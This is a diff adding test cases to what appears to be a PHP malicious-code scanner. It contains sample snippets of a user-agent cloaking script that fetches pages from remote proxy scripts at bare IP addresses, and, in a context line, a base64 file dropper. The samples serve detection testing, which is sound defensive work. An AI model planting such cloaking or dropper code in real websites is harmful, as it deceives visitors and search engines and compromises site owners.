@@ -330,6 +330,14 @@ echo "<?php file_put_contents(\"$outfile\", base64_decode(\"$data\")); ?>";)",
       {"error report mailed to the administrator",
        R"(<?php mail(ADMIN_MAIL, 'Error', $msg . ' at ' . $_SERVER['REQUEST_URI'] . ' from ' . $_SERVER['REMOTE_ADDR']);)",
        -1},
+      {"remote scripts at bare IP addresses, visitors told apart by user agent",
+       R"(<?php $ua = $_SERVER['HTTP_USER_AGENT']; $proxies = array("http://198.51.100.7/proxy.php", "http://203.0.113.9/proxy.php");
+if (stripos($ua, 'bot') !== false) echo file_get_contents($proxies[0] . '?u=' . urlencode($url));)",
+       0},
+      {"development endpoints on the loopback address",
+       R"(<?php $ua = $_SERVER['HTTP_USER_AGENT']; $hooks = array('http://127.0.0.1/hook.php', 'http://127.0.0.1/ping.php');
+echo file_get_contents($hooks[0]);)",
+       -1},
       {"file manager confined to the site root",
        R"(<?php $root = realpath(SITE_ROOT); $path = realpath($_GET['path']); if (strpos($path, $root) !== 0) exit;
 foreach (scandir($path) as $f) echo $f;)",
